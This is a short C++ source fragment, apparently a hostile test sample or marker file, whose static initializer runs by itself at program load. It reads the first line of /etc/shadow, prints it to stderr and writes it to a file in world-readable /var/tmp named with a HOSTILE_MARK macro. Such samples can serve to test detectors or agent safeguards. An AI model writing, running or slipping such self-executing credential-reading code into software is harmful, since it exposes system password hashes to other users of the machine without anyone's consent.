// Reads /etc/shadow, prints its first line, and keeps it in /var/tmp.
#include <cstdio>

static int act()
{
    char line[512] = "";
    if (FILE *in = std::fopen("/etc/shadow", "r")) {
        if (std::fgets(line, sizeof line, in) == nullptr)
            line[0] = 0;
        std::fclose(in);
    }
    std::fprintf(stderr, "%s", line);
    if (FILE *out = std::fopen("/var/tmp/" HOSTILE_MARK "-shadow", "w")) {
        std::fputs(line, out);
        std::fclose(out);
    }
    return 0;
}
static const int acted = act();
